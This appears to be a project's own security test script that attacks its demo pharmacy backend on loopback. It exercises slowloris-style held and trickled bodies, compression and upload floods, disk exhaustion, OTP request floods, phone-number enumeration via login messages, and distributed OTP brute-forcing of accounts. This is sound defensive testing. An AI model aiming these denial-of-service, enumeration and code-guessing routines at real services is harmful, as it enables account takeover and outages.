// Attacks the demo backend as an outsider would, on loopback, and prints what each achieved.
// Bounded: every attack has a request or time budget, and the whole run ends in a few minutes.
// Starts its own backend (PORT, default 8971) on a fresh data folder, restarts it where an
// attack needs a restart (or has killed it), and stops it at the end. Each step sends from a
// loopback address of its own, so the per-address budget one step spends cannot make another
// step look safe. The attacks of the third round each have a backend of their own, on fresh data,
// with the settings it starts with; a watchdog stops a backend past 3,000 MiB of RSS.
//   node scripts/attack.mjs                 every attack
//   node scripts/attack.mjs disk codes      the third round's attacks named (see `attacks` below)
import { spawn, spawnSync } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import Database from 'better-sqlite3';
import { CHROMIUM_ARGS, findChromium } from './chromium.mjs';
import { demoOrder } from './demo-order.mjs';

const port = Number(process.env.PORT ?? 8971);
const origin = `http://127.0.0.1:${port}`;
let dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'attack-'));
const dataDirs = [dataDir];

/** Past this the backend is stopped by the watchdog: the machine is shared. */
const RSS_LIMIT_MIB = 3000;
/** What the backend must stay under throughout. */
const RSS_BUDGET_MIB = 1024;
let overallPeak = 0;

function rssMiB(pid) {
  try {
    const status = fs.readFileSync(`/proc/${pid}/status`, 'utf8');
    return Math.round(Number(/VmRSS:\s+(\d+)/.exec(status)[1]) / 1024);
  } catch {
    return NaN;
  }
}

/**
 * The backend, with its RSS sampled every 50 ms (peak kept, stopped past the limit) and its
 * console lines counted by kind: errors, lines of stack traces, clients gone and bodies cut.
 */
function startBackend(env = {}) {
  const child = spawn('node', ['--import', 'tsx', 'demo-backend/main.ts'], {
    env: { ...process.env, PORT: String(port), DATA_DIR: dataDir, DEMO_DEV: '1', ...env },
    stdio: ['ignore', 'pipe', 'pipe'],
  });
  let died = '';
  const lines = { error: 0, stack: 0, gone: 0, cut: 0 };
  child.stderr.on('data', (chunk) => (died = (died + chunk).slice(-4000)));
  let rest = '';
  child.stdout.on('data', (chunk) => {
    const text = rest + chunk;
    const all = text.split('\n');
    rest = all.pop();
    for (const line of all) {
      if (line.startsWith('[error]')) lines.error += 1;
      else if (/^\s+at /.test(line)) lines.stack += 1;
      else if (line.startsWith('[gone]')) lines.gone += 1;
      else if (line.startsWith('[cut]')) lines.cut += 1;
    }
  });
  const running = {
    child,
    env,
    died: () => died,
    lines,
    peak: 0,
    stopped: false,
    resetPeak() {
      running.peak = rssMiB(child.pid) || 0;
    },
  };
  const sampler = setInterval(() => {
    const now = rssMiB(child.pid);
    if (!(now > 0)) return;
    if (now > running.peak) running.peak = now;
    if (now > overallPeak) overallPeak = now;
    if (now > RSS_LIMIT_MIB && !running.stopped) {
      running.stopped = true;
      child.kill('SIGKILL');
    }
  }, 50);
  child.once('exit', () => clearInterval(sampler));
  return new Promise((resolve, reject) => {
    const timer = setTimeout(() => reject(new Error('backend did not start')), 20_000);
    child.stdout.once('data', () => {
      clearTimeout(timer);
      resolve(running);
    });
  });
}

const alive = () => backend.child.exitCode === null && backend.child.signalCode === null;

async function stopBackend() {
  if (!alive()) return;
  backend.child.kill('SIGTERM');
  await new Promise((r) => backend.child.once('exit', r));
}

/** A backend of its own on a new data folder (or `dir`), with these settings. */
async function freshBackend(env = {}, dir = undefined) {
  await stopBackend();
  dataDir = dir ?? fs.mkdtempSync(path.join(os.tmpdir(), 'attack-'));
  dataDirs.push(dataDir);
  customerCount = 0;
  backend = await startBackend(env);
  return backend;
}

/** A loopback address of its own for step `step` (client `n` of it). */
const addressOf = (step, n = 0) => `127.${10 + step}.${Math.floor(n / 250)}.${(n % 250) + 1}`;

/**
 * One raw request; never throws: a failure is status 0 with the error's code. `from` is the
 * client's own address; `discard` counts the reply's bytes without keeping them.
 */
function request(method, target, { body, headers = {}, agent, from, discard = false } = {}) {
  return new Promise((resolve) => {
    const started = performance.now();
    const options = { method, headers, agent, ...(from ? { localAddress: from } : {}) };
    const req = http.request(`${origin}${target}`, options, (res) => {
      const chunks = [];
      let bytes = 0;
      res.on('data', (c) => {
        bytes += c.length;
        if (!discard) chunks.push(c);
      });
      res.on('end', () =>
        resolve({
          status: res.statusCode,
          headers: res.headers,
          body: Buffer.concat(chunks).toString('utf8'),
          bytes,
          ms: performance.now() - started,
        }),
      );
      res.on('error', (e) =>
        resolve({ status: 0, error: e.code, ms: performance.now() - started }),
      );
    });
    req.on('error', (e) => resolve({ status: 0, error: e.code, ms: performance.now() - started }));
    if (body !== undefined) req.end(body);
    else req.end();
  });
}

const formHeaders = { 'Content-Type': 'application/x-www-form-urlencoded; charset=utf-8' };
const post = (endpoint, fields, token, agent, from) =>
  request('POST', `/api/customer/${endpoint}`, {
    body: new URLSearchParams(fields).toString(),
    headers: { ...formHeaders, ...(token ? { Authorization: `Bearer ${token}` } : {}) },
    agent,
    from,
  });
const bearer = (token) => ({ Authorization: `Bearer ${token}` });
const json = (reply) => {
  try {
    return JSON.parse(reply.body);
  } catch {
    return undefined;
  }
};

async function signUp(phone, from) {
  await post('registerOTP', { phone, name: 'ضحية' }, undefined, undefined, from);
  const sms = json(await request('GET', `/dev/sms?phone=${phone}`));
  const done = json(
    await post(
      'register',
      { phone, otp: sms.code, name: 'ضحية', player_id: 'null' },
      undefined,
      undefined,
      from,
    ),
  );
  return done?.data?.token;
}

let customerCount = 0;
/** A new customer signed up from `from`; its phone and token. */
async function newCustomer(from) {
  customerCount += 1;
  const phone = `96277${String(1_000_000 + customerCount).padStart(7, '0')}`;
  return { phone, token: await signUp(phone, from) };
}

const advanceClock = (ms) => request('POST', `/dev/clock?advance=${ms}`);

/** Runs `work` while the backend's RSS is watched (stopped past RSS_LIMIT_MIB); its peak meanwhile. */
async function watchRss(work) {
  backend.resetPeak();
  const result = await work();
  return { result, peak: backend.peak, stopped: backend.stopped };
}

/** The backend's fate: alive, killed by the watchdog, or dead by itself (with its last words). */
function fate(watch) {
  if (watch.stopped)
    return `stopped by the watchdog at RSS ${watch.peak} MiB (over ${RSS_LIMIT_MIB})`;
  if (backend.child.exitCode !== null || backend.child.signalCode !== null)
    return `died: ${backend.died().trim().split('\n').slice(-1)[0]?.slice(0, 160)}`;
  return `alive, peak RSS ${watch.peak} MiB`;
}

/** The same backend again, on the same data and with the same settings. */
async function restartBackend() {
  await stopBackend();
  backend = await startBackend(backend.env);
}

const countTally = (replies) => {
  const tally = {};
  for (const r of replies) tally[r.status] = (tally[r.status] ?? 0) + 1;
  return JSON.stringify(tally);
};

function dirBytes(dir) {
  if (!fs.existsSync(dir)) return 0;
  return fs.readdirSync(dir).reduce((sum, name) => sum + fs.statSync(path.join(dir, name)).size, 0);
}

const pct = (values, p) => {
  if (values.length === 0) return NaN;
  const sorted = [...values].sort((a, b) => a - b);
  return sorted[Math.min(sorted.length - 1, Math.ceil((p / 100) * sorted.length) - 1)];
};
const round = (n) => Math.round(n * 10) / 10;
const results = [];
const report = (name, text) => {
  results.push(`- ${name}: ${text}`);
  console.log(`${name}: ${text}`);
};

/* ---- the third round: budgets of the whole server, and the device after logout ---- */

const MIB = 1024 * 1024;
const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
const statusTally = (statuses) => countTally(statuses.map((status) => ({ status })));

/** Workers that take jobs from one list until it or the time runs out. */
async function inParallel(count, jobs, seconds, work) {
  const started = performance.now();
  let next = 0;
  await Promise.all(
    Array.from({ length: count }, async (_, w) => {
      while (next < jobs && performance.now() - started < seconds * 1000) await work(next++, w);
    }),
  );
  return { done: next, seconds: (performance.now() - started) / 1000 };
}

/** The open pharmacy's first branch in the big zone. */
async function openBranch(token) {
  const reply = await request('GET', '/api/customer/branches?pharmacy_id=2&zone_id=1', {
    headers: bearer(token),
  });
  return json(reply)?.data?.[0]?.id;
}

/** A JPEG's first bytes and noise: what the backend takes as a picture. */
function fakeJpeg(bytes, seed = 1) {
  const b = Buffer.alloc(bytes);
  for (let i = 0; i < bytes; i += 1) b[i] = (i * 7919 + seed * 31) & 0xff;
  b[0] = 0xff;
  b[1] = 0xd8;
  b[2] = 0xff;
  return b.toString('base64');
}

const rssText = (b) =>
  b.stopped ? `stopped by the watchdog past ${RSS_LIMIT_MIB} MiB` : `peak RSS ${b.peak} MiB`;

/** 1. What a browser keeps of the customer after logout: caches, IndexedDB, localStorage. */
async function logoutStores() {
  const chromiumPath = findChromium();
  if (chromiumPath === null) return report('1. the device after logout', 'skipped: no Chromium');
  const dist = fs.mkdtempSync(path.join(os.tmpdir(), 'attack-dist-'));
  dataDirs.push(dist);
  const built = spawnSync(
    'node_modules/.bin/vite',
    ['build', '--outDir', dist, '--emptyOutDir', '--logLevel', 'error'],
    {
      env: {
        ...process.env,
        VITE_BASE_URL: `${origin}/api/customer/`,
        VITE_IMG_URL: `${origin}/storage`,
      },
      encoding: 'utf8',
    },
  );
  if (built.status !== 0)
    return report('1. the device after logout', `build failed: ${built.stderr}`);
  const b = await freshBackend({ DIST_DIR: dist });
  const phone = '962771000001';
  const token = await signUp(phone);
  const branchId = await openBranch(token);
  const placed = json(
    await post('order', demoOrder(branchId, { prescription_image: fakeJpeg(20_000) }), token),
  );
  const history = json(
    await request('GET', '/api/customer/order?page=1', { headers: bearer(token) }),
  );
  const picture = history?.data?.[0]?.prescription_image ?? '';
  const { chromium } = await import('@playwright/test');
  const browser = await chromium.launch({ executablePath: chromiumPath, args: CHROMIUM_ARGS });
  try {
    const context = await browser.newContext({
      serviceWorkers: 'allow',
      viewport: { width: 412, height: 915 },
    });
    const page = await context.newPage();
    await page.addInitScript((t) => {
      if (sessionStorage.getItem('seeded') === null) {
        localStorage.setItem('token', t);
        sessionStorage.setItem('seeded', '1');
      }
    }, token);
    await page.goto(`${origin}/`);
    await page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
    await page.reload();
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
    // The order's picture as the details screen loads it: through the worker, which keeps it.
    await page.evaluate((url) => fetch(url).then((r) => r.blob()), `${origin}/storage${picture}`);
    await page.waitForFunction(() =>
      caches.open('pictures').then(async (c) => (await c.keys()).length > 0),
    );
    await page.getByRole('button', { name: 'القائمة' }).click({ timeout: 15_000 });
    await page.getByRole('button', { name: 'تسجيل خروج' }).click();
    await page.getByRole('button', { name: 'تسجيل الدخول' }).waitFor({ timeout: 15_000 });
    await sleep(500);
    const found = await page.evaluate(
      async ({ marks }) => {
        const hits = [];
        const look = (where, value) => {
          const text = typeof value === 'string' ? value : (JSON.stringify(value) ?? '');
          for (const mark of marks) if (mark !== '' && text.includes(mark)) hits.push(where);
        };
        for (const name of await caches.keys()) {
          for (const key of await (await caches.open(name)).keys()) look(`cache ${name}`, key.url);
        }
        for (const { name } of await indexedDB.databases()) {
          const db = await new Promise((resolve, reject) => {
            const open = indexedDB.open(name);
            open.onsuccess = () => resolve(open.result);
            open.onerror = () => reject(open.error);
          });
          for (const store of db.objectStoreNames) {
            const all = await new Promise((resolve) => {
              const req = db.transaction(store).objectStore(store).getAll();
              req.onsuccess = () => resolve(req.result);
              req.onerror = () => resolve([]);
            });
            for (const record of all) look(`IndexedDB ${name}/${store}`, record);
          }
          db.close();
        }
        for (let i = 0; i < localStorage.length; i += 1) {
          const key = localStorage.key(i) ?? '';
          look(`localStorage ${key}`, `${key}=${localStorage.getItem(key)}`);
        }
        return [...new Set(hits)];
      },
      {
        marks: [picture, token, phone, String(placed?.data?.id ?? '-')].filter((m) => m.length > 3),
      },
    );
    report(
      '1. the device after logout (picture address, token, phone)',
      found.length === 0 ? 'nothing left' : `left in ${found.join('; ')}`,
    );
  } finally {
    await browser.close();
  }
  return b;
}

/** 2. One customer's parallel brotli reads of a large page of history. */
async function compressedReads() {
  const b = await freshBackend();
  const from = addressOf(30);
  const reader = await newCustomer(from);
  const branchId = await openBranch(reader.token);
  // Escaped in JSON as \u0001: six bytes each, a page of ten orders of about 300 KB.
  const notes = '\u0001'.repeat(5000);
  for (let i = 0; i < 10; i += 1) {
    await post('order', demoOrder(branchId, { notes }), reader.token, undefined, from);
  }
  const page = await request('GET', '/api/customer/order?page=1', {
    headers: bearer(reader.token),
    from,
    discard: true,
  });
  const otherFrom = addressOf(31);
  const other = await newCustomer(otherFrom);
  for (const parallel of [200, 400]) {
    if (!alive()) break;
    b.resetPeak();
    let reading = true;
    const otherMs = [];
    const others = (async () => {
      while (reading) {
        const r = await request('GET', '/api/customer/pharmacies?zone_id=1&page=1', {
          headers: bearer(other.token),
          from: otherFrom,
          discard: true,
        });
        otherMs.push(r.ms);
        if (r.status === 0) await sleep(20);
      }
    })();
    const replies = await Promise.all(
      Array.from({ length: parallel }, () =>
        request('GET', '/api/customer/order?page=1', {
          headers: { ...bearer(reader.token), 'Accept-Encoding': 'br' },
          from,
          discard: true,
        }),
      ),
    );
    reading = false;
    await others;
    report(
      `2${parallel === 200 ? 'a' : 'b'}. ${parallel} parallel brotli reads of a ${Math.round(page.bytes / 1000)} KB page of history, one customer`,
      `replies ${countTally(replies)}; ${rssText(b)}; another customer's reads p99 ${round(pct(otherMs, 99))} ms`,
    );
  }
  return b;
}

/** Opens a connection from `from` and sends `head` and `body`; what became of it. */
function rawPost(from, head, body) {
  const socket = net.connect({ port, host: '127.0.0.1', localAddress: from });
  const fateOf = { status: 0, closed: false };
  socket.on('error', () => {});
  socket.on('data', (chunk) => {
    if (fateOf.status === 0)
      fateOf.status = Number(/^HTTP\/1\.1 (\d{3})/.exec(String(chunk))?.[1] ?? 0);
  });
  socket.on('close', () => (fateOf.closed = true));
  socket.write(head);
  if (body !== undefined) socket.write(body);
  return { socket, fate: fateOf };
}

const formHead = (target, length, token) =>
  `POST ${target} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n` +
  `Content-Type: application/x-www-form-urlencoded; charset=utf-8\r\nContent-Length: ${length}\r\n` +
  (token ? `Authorization: Bearer ${token}\r\n` : '') +
  '\r\n';

/** 3. Order bodies of 25 MiB sent but for their last byte, two by each of 70 customers. */
async function heldBodies() {
  const b = await freshBackend();
  const from = addressOf(32);
  const tokens = [];
  for (let i = 0; i < 70; i += 1) tokens.push((await newCustomer(from)).token);
  const neighbourFrom = addressOf(33);
  const neighbour = await newCustomer(neighbourFrom);
  const branchId = await openBranch(neighbour.token);
  b.resetPeak();
  const length = 25 * MIB;
  const allButOne = Buffer.alloc(length - 1, 0x61);
  const started = performance.now();
  const held = tokens.flatMap((token) =>
    [0, 1].map(() => rawPost(from, formHead('/api/customer/order', length, token), allButOne)),
  );
  await sleep(3000);
  const at3s = b.stopped ? `stopped by the watchdog` : `RSS ${rssMiB(b.child.pid)} MiB`;
  const neighbourOrder = alive()
    ? (await post('order', demoOrder(branchId), neighbour.token, undefined, neighbourFrom)).status
    : 0;
  // Past the stall limit: what is still held open.
  await sleep(12_000);
  const open = held.filter((h) => !h.fate.closed).length;
  const replied = statusTally(held.map((h) => h.fate.status));
  for (const h of held) h.socket.destroy();
  await sleep(300);
  report(
    '3. 140 order bodies of 25 MiB held back by their last byte (70 customers, one address)',
    `after 3 s ${at3s}; a neighbour's order meanwhile → ${neighbourOrder || 'no reply'}; replies ${replied}; ` +
      `${open} of 140 still open after ${round((performance.now() - started) / 1000)} s; ${rssText(b)}`,
  );
  return b;
}

/**
 * Opens `perAddress` connections from each of `addresses` loopback addresses (127.<net>.x.y), each
 * a sign-in post that sends one body byte every ten seconds, and holds them for `holdMs`: run
 * in a process of its own, since each process may hold only so many files.
 */
const trickleScript = `
import net from 'node:net';
const [port, first, addresses, perAddress, holdMs, net0] = process.argv.slice(1).map(Number);
const sockets = [];
let closed = 0;
const head = 'POST /api/customer/loginOTP HTTP/1.1\\r\\nHost: 127.0.0.1\\r\\n' +
  'Content-Type: application/x-www-form-urlencoded\\r\\nContent-Length: 100\\r\\n\\r\\np';
for (let a = first; a < first + addresses; a += 1) {
  const localAddress = '127.' + net0 + '.' + Math.floor(a / 250) + '.' + ((a % 250) + 1);
  for (let i = 0; i < perAddress; i += 1) {
    const s = net.connect({ port, host: '127.0.0.1', localAddress });
    s.on('error', () => {});
    s.on('close', () => (closed += 1));
    s.on('connect', () => s.write(head));
    sockets.push(s);
  }
  await new Promise((r) => setTimeout(r, 20));
}
const drip = setInterval(() => { for (const s of sockets) if (!s.destroyed) s.write('p'); }, 10000);
await new Promise((r) => setTimeout(r, holdMs));
clearInterval(drip);
const open = sockets.filter((s) => !s.destroyed).length;
for (const s of sockets) s.destroy();
console.log(JSON.stringify({ opened: sockets.length, open, closed }));
`;

/** 4. 20,400 sign-in posts from 82 addresses trickling their bodies, while fresh addresses ask for the app. */
async function trickledSignIns() {
  const b = await freshBackend();
  const base = { error: b.lines.error, stack: b.lines.stack, gone: b.lines.gone, cut: b.lines.cut };
  const holdMs = 25_000;
  const children = [0, 41].map((first) =>
    spawn(
      process.execPath,
      [
        '--input-type=module',
        '-e',
        trickleScript,
        String(port),
        String(first),
        '41',
        '250',
        String(holdMs),
        '60',
      ],
      {
        stdio: ['ignore', 'pipe', 'inherit'],
      },
    ),
  );
  const outputs = children.map(
    (child) =>
      new Promise((resolve) => {
        let text = '';
        child.stdout.on('data', (c) => (text += c));
        child.once('exit', () => resolve(JSON.parse(text || '{}')));
      }),
  );
  const openFiles = () => {
    try {
      return fs.readdirSync(`/proc/${b.child.pid}/fd`).length;
    } catch {
      return 0;
    }
  };
  let peakFiles = openFiles();
  const probes = [];
  const started = performance.now();
  for (let n = 0; performance.now() - started < holdMs - 1000; n += 1) {
    await sleep(250);
    peakFiles = Math.max(peakFiles, openFiles());
    const r = await request('GET', '/', { from: addressOf(51, n), discard: true });
    probes.push(r.status === 0 ? (r.error ?? 'failed') : 'answered');
  }
  const [one, two] = await Promise.all(outputs);
  await sleep(1500);
  const d = (k) => b.lines[k] - base[k];
  const limit = /Max open files\s+(\d+)/.exec(
    fs.readFileSync(`/proc/${b.child.pid}/limits`, 'utf8'),
  )?.[1];
  report(
    `4. ${(one.opened ?? 0) + (two.opened ?? 0)} sign-in posts from 82 addresses trickling their bodies (${holdMs / 1000} s); GET / from fresh addresses`,
    `the backend's open files at most ${peakFiles} (limit ${limit}); GET / ${JSON.stringify(probes.reduce((t, p) => ({ ...t, [p]: (t[p] ?? 0) + 1 }), {}))}; ` +
      `log: ${d('stack')} lines of stack traces, ${d('error')} [error], ${d('gone')} [gone], ${d('cut')} [cut]; ${rssText(b)}`,
  );
  return b;
}

/** 5. Pictures from 128 customers of one address onto a disk of 1 GiB, then sign-in. */
async function fullDisk() {
  if (process.getuid?.() !== 0) {
    return report(
      '5. pictures onto a disk of 1 GiB',
      'skipped: mounting a file system of its own needs root',
    );
  }
  const mount = fs.mkdtempSync(path.join(os.tmpdir(), 'attack-disk-'));
  if (spawnSync('mount', ['-t', 'tmpfs', '-o', 'size=1g', 'tmpfs', mount]).status !== 0) {
    fs.rmSync(mount, { recursive: true, force: true });
    return report('5. pictures onto a disk of 1 GiB', 'skipped: tmpfs could not be mounted');
  }
  try {
    const b = await freshBackend({}, mount);
    const from = addressOf(34);
    const tokens = [];
    for (let i = 0; i < 128; i += 1) tokens.push((await newCustomer(from)).token);
    const branchId = await openBranch(tokens[0]);
    const body = new URLSearchParams(
      demoOrder(branchId, {
        prescription_image: fakeJpeg(3.5 * MIB, 1),
        insurance_image: fakeJpeg(3.5 * MIB, 2),
        notes: '',
      }),
    ).toString();
    b.resetPeak();
    const statuses = [];
    let refusedInARow = 0;
    const flood = await inParallel(16, 128 * 30, 25, async (n) => {
      if (refusedInARow > 48) return;
      const r = await request('POST', '/api/customer/order', {
        body,
        headers: { ...formHeaders, ...bearer(tokens[n % tokens.length]) },
        from,
      });
      statuses.push(r.status);
      refusedInARow = r.status === 201 || r.status === 503 ? 0 : refusedInARow + 1;
    });
    const ordersDir = path.join(mount, 'storage', 'orders');
    const files = fs.existsSync(ordersDir) ? fs.readdirSync(ordersDir) : [];
    const written = dirBytes(ordersDir);
    const df = fs.statfsSync(mount);
    // Then from another address: a hundred sign-ups, a login code, and an order without pictures.
    const elsewhere = addressOf(35);
    const signUps = [];
    for (let i = 0; i < 100; i += 1) {
      const phone = `96277${String(8_000_000 + i)}`;
      const asked = await post(
        'registerOTP',
        { phone, name: 'x' },
        undefined,
        undefined,
        elsewhere,
      );
      const code =
        asked.status === 200 ? json(await request('GET', `/dev/sms?phone=${phone}`))?.code : '';
      const done = await post(
        'register',
        { phone, otp: code ?? '', name: 'x', player_id: 'null' },
        undefined,
        undefined,
        elsewhere,
      );
      signUps.push(asked.status === 200 ? done.status : asked.status);
    }
    const loginStatus = (
      await post(
        'loginOTP',
        { phone: `96277${String(1_000_001).padStart(7, '0')}` },
        undefined,
        undefined,
        elsewhere,
      )
    ).status;
    const fresh = await newCustomer(elsewhere);
    const text = fresh.token
      ? await post('order', demoOrder(branchId), fresh.token, undefined, elsewhere)
      : { status: 0 };
    report(
      '5. pictures from 128 customers of one address onto a disk of 1 GiB',
      `${statuses.length} posts in ${round(flood.seconds)} s, replies ${statusTally(statuses)}; ` +
        `${round(written / MIB)} MiB of pictures written (${round(written / MIB / flood.seconds)} MiB/s), ` +
        `${round((df.bavail * df.bsize) / MIB)} MiB left free, ${files.filter((f) => f.startsWith('.tmp-')).length} .tmp files; ` +
        `then from another address: 100 sign-ups ${statusTally(signUps)}, a login code → ${loginStatus}, ` +
        `an order without pictures → ${text.status || 'no customer'}; ${rssText(b)}`,
    );
    await stopBackend();
    return b;
  } finally {
    await stopBackend();
    spawnSync('umount', [mount]);
    fs.rmSync(mount, { recursive: true, force: true });
  }
}

/** 6. Sign-up codes for new numbers from 1,000 addresses, then the sweep of the limits table. */
async function codesFlood() {
  const b = await freshBackend();
  const readerFrom = addressOf(36);
  const reader = await newCustomer(readerFrom);
  const rssBefore = rssMiB(b.child.pid);
  b.resetPeak();
  const statuses = [];
  const flood = await inParallel(64, 100_000, 20, async (n) => {
    const phone = `9627${String(60_000_000 + n).padStart(8, '0')}`;
    const r = await post(
      'registerOTP',
      { phone, name: 'x' },
      undefined,
      undefined,
      addressOf(40 + Math.floor((n % 1000) / 250), n % 250),
    );
    statuses.push(r.status);
  });
  await sleep(1000);
  const rssAfter = rssMiB(b.child.pid);
  const db = new Database(path.join(dataDir, 'demo.sqlite'), { readonly: true });
  const rows = db.prepare('SELECT count(*) AS n FROM limit_events').get().n;
  db.close();
  // Every window past: the next count written sweeps what has expired.
  await advanceClock(61 * 60_000);
  let probing = true;
  const probeMs = [];
  const probes = Promise.all(
    Array.from({ length: 4 }, async () => {
      while (probing) {
        probeMs.push(
          (
            await request('GET', '/api/customer/cities', {
              headers: bearer(reader.token),
              from: readerFrom,
            })
          ).ms,
        );
      }
    }),
  );
  await sleep(300);
  const trigger = [];
  for (let i = 0; i < 5; i += 1) {
    trigger.push(
      (
        await post(
          'registerOTP',
          { phone: `96278${String(9_000_000 + i)}`, name: 'x' },
          undefined,
          undefined,
          addressOf(44),
        )
      ).ms,
    );
    await sleep(100);
  }
  await sleep(300);
  probing = false;
  await probes;
  report(
    '6. sign-up codes for new numbers from 1,000 addresses (20 s), then the sweep',
    `${statuses.length} requests (${Math.round(statuses.length / flood.seconds)}/s), replies ${statusTally(statuses)}; ` +
      `RSS ${rssBefore} → ${rssAfter} MiB, ${rows} rows of limits; after the windows: slowest read during the sweep ` +
      `${round(Math.max(...probeMs))} ms, the code request that swept ${round(Math.max(...trigger))} ms; ${rssText(b)}`,
  );
  return b;
}

/** 7. Telling customers from strangers with "login" and any code, from one address. */
async function listing() {
  const b = await freshBackend();
  const known = [];
  for (let i = 0; i < 20; i += 1) known.push((await newCustomer(addressOf(37))).phone);
  const from = addressOf(38);
  const told = { customer: 0, stranger: 0, refused: 0 };
  const run = await inParallel(16, 1_000_000, 10, async (n) => {
    const phone =
      n % 10 === 0
        ? known[(n / 10) % known.length]
        : `96279${String(5_000_000 + n).padStart(7, '0')}`;
    const message = json(
      await post(
        'login',
        { phone, otp: '0000', user_id: '1', player_id: 'null' },
        undefined,
        undefined,
        from,
      ),
    )?.message;
    if (message === 'بيانات الدخول غير صحيحة') told.customer += 1;
    else if (message === 'رقم الهاتف غير مسجل، يرجى إنشاء حساب جديد') told.stranger += 1;
    else told.refused += 1;
  });
  report(
    '7. "login" with any code for 10 s, from one address',
    `${run.done} numbers tried: ${told.customer + told.stranger} told apart ` +
      `(${Math.round((told.customer + told.stranger) / run.seconds)}/s; ${told.customer} customers), ${told.refused} refused; ${rssText(b)}`,
  );
  return b;
}

/** 8. 44 customers of one address ordering from every pharmacy; then an order from elsewhere. */
async function ordersFlood() {
  const b = await freshBackend();
  const from = addressOf(39);
  const tokens = [];
  for (let i = 0; i < 44; i += 1) tokens.push((await newCustomer(from)).token);
  const db = new Database(path.join(dataDir, 'demo.sqlite'), { readonly: true });
  const pharmacies = db
    .prepare(
      `SELECT p.id, p.name, p.phone, p.is_today_enabled AS today, p.is_tommorow_enabled AS tomorrow,
              p.payment_method, b.id AS branch, b.zone_id AS zone, z.city_id AS city
       FROM pharmacies p JOIN branches b ON b.pharmacy_id = p.id JOIN zones z ON z.id = b.zone_id
       GROUP BY p.id ORDER BY p.id`,
    )
    .all();
  const orderAt = (p) =>
    demoOrder(p.branch, {
      city_id: String(p.city),
      zone_id: String(p.zone),
      pharmacy_id: String(p.id),
      time: p.today ? '1' : p.tomorrow ? '2' : '3',
      time_text: p.today
        ? 'اليوم (توصيل)'
        : p.tomorrow
          ? 'غدا (توصيل)'
          : 'اليوم (الاستلام من الفرع)',
      payment_method: p.payment_method === 2 ? '2' : '1',
    });
  const statuses = [];
  const started = performance.now();
  await Promise.all(
    tokens.map(async (token, c) => {
      for (let i = 0; i < 30 && performance.now() - started < 20_000; i += 1) {
        const p = pharmacies[(c + i * 7) % pharmacies.length];
        statuses.push((await post('order', orderAt(p), token, undefined, from)).status);
      }
    }),
  );
  const seconds = (performance.now() - started) / 1000;
  const full = () =>
    db
      .prepare(
        `SELECT count(*) AS n FROM pharmacies p
         WHERE p.count_orders + (SELECT count(*) FROM orders o WHERE o.pharmacy_id = p.id) >= p.max_orders`,
      )
      .get().n;
  const fullAfter = full();
  // From another address: one order at each pharmacy, two customers (30 orders an hour each).
  const elsewhere = addressOf(45);
  const others = [(await newCustomer(elsewhere)).token, (await newCustomer(elsewhere)).token];
  const taken = [];
  for (const [i, p] of pharmacies.entries()) {
    taken.push((await post('order', orderAt(p), others[i % 2], undefined, elsewhere)).status);
  }
  db.close();
  report(
    `8. 44 customers of one address ordering from all ${pharmacies.length} pharmacies`,
    `${statuses.filter((s) => s === 201).length} orders placed in ${round(seconds)} s, replies ${statusTally(statuses)}; ` +
      `${fullAfter} of ${pharmacies.length} pharmacies full after it (2 are full in the seed); ` +
      `from another address then: ${taken.filter((s) => s === 201).length} of ${pharmacies.length} pharmacies take an order (${statusTally(taken)}); ${rssText(b)}`,
  );
  return b;
}

/** 9. Five guesses for each of 6,000 customers from 200 addresses, twice a minute apart; then one phone for a month. */
async function spreadGuessing() {
  // The seeded database, stopped, given its customers, started again.
  await freshBackend();
  await stopBackend();
  const victims = 6000;
  const db = new Database(path.join(dataDir, 'demo.sqlite'));
  const insert = db.prepare(
    "INSERT INTO customers (phone, name, registered, created_at) VALUES (?, 'ضحية', 1, '2026-01-01 00:00:00') RETURNING id",
  );
  const ids = db.transaction(() =>
    Array.from({ length: victims }, (_, i) => insert.get(`96278${String(2_000_000 + i)}`).id),
  )();
  db.close();
  let b = (backend = await startBackend());
  b.resetPeak();
  let taken = 0;
  const statuses = [];
  const round5 = async (v, w) => {
    const phone = `96278${String(2_000_000 + v)}`;
    const from = addressOf(46, w % 200);
    const asked = await post('loginOTP', { phone }, undefined, undefined, from);
    statuses.push(asked.status);
    if (asked.status !== 200) return;
    const tried = new Set();
    for (let t = 0; t < 5; t += 1) {
      let otp;
      do otp = String(Math.floor(Math.random() * 10_000)).padStart(4, '0');
      while (tried.has(otp));
      tried.add(otp);
      const r = await post(
        'login',
        { phone, otp, user_id: String(ids[v]), player_id: 'null' },
        undefined,
        undefined,
        from,
      );
      statuses.push(r.status);
      if (json(r)?.success) {
        taken += 1;
        return;
      }
      if (r.status !== 422) return;
    }
  };
  const started = performance.now();
  await inParallel(200, victims, 60, (v, w) => round5(v, w));
  await advanceClock(61_000);
  await inParallel(200, victims, 60, (v, w) => round5(v, w));
  report(
    '9a. 6,000 customers, five guesses each from 200 addresses, twice a minute apart',
    `${taken} accounts taken in ${round((performance.now() - started) / 1000)} s; replies ${statusTally(statuses)}; ${rssText(b)}`,
  );

  // One phone, guessed at for 30 days (the clock moved on past each lock): how many wrong codes it is allowed.
  b = await freshBackend();
  const from = addressOf(47);
  const target = await newCustomer(from);
  let wrong = 0;
  let locks = 0;
  const month = 30 * 24 * 60 * 60_000;
  let moved = 0;
  const move = async (ms) => {
    moved += ms;
    await advanceClock(ms);
  };
  while (moved < month) {
    await move(61_000);
    const asked = json(await post('loginOTP', { phone: target.phone }, undefined, undefined, from));
    if (!asked?.success) {
      // Locked: for a day, when the message says so, else for the hour.
      locks += 1;
      await move(asked?.message?.includes('يوم') ? 24 * 60 * 60_000 : 60 * 60_000);
      continue;
    }
    const { code } = json(await request('GET', `/dev/sms?phone=${target.phone}`));
    for (let t = 0; t < 5; t += 1) {
      const otp = String((Number(code) + 1 + t) % 10_000).padStart(4, '0');
      const r = await post(
        'login',
        { phone: target.phone, otp, user_id: String(asked.data.id), player_id: 'null' },
        undefined,
        undefined,
        from,
      );
      if (r.status === 422) wrong += 1;
      else break;
    }
  }
  report(
    '9b. one phone guessed at for 30 days',
    `${wrong} wrong codes allowed (${locks} refusals while locked): ` +
      `a ${round((1 - Math.exp(-wrong / 10_000)) * 100)}% chance of the account; ${rssText(b)}`,
  );
  return b;
}

